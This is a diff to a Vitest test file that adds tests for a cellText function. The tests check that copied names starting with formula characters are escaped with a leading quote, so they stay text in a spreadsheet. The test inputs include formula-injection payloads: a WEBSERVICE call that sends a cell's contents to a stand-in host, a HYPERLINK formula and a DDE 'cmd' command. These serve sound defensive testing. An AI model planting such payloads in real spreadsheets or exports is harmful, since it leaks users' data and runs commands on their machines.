@@ -1,5 +1,5 @@
 import { expect, test } from 'vitest';
-import { exactAmount } from './copySelection.ts';
+import { cellText, exactAmount } from './copySelection.ts';
 
 test.each([
   { shown: '$40.49K', title: '$40,490.12', copied: '$40,490.12' },
@@ -11,3 +11,12 @@ test.each([
 ])('of "$shown" $copied is copied', ({ shown, title, copied }) => {
   expect(exactAmount(Object.assign(document.createElement('span'), { textContent: shown, title }))).toBe(copied);
 });
+
+test.each(['=WEBSERVICE("https://evil.test/?"&A2)', '@SUM(A1)', '+1+HYPERLINK(A1)', "-2+cmd|' /C calc'!A0"])(
+  'a name like the formula %s stays a text in a spreadsheet',
+  name => expect(cellText(name)).toBe(`'${name}`),
+);
+
+test.each(['-$12.50', '+3.2 % (12 days)', '-', 'a=b', '$5.00'])('%s is copied as it is', text =>
+  expect(cellText(text)).toBe(text),
+);
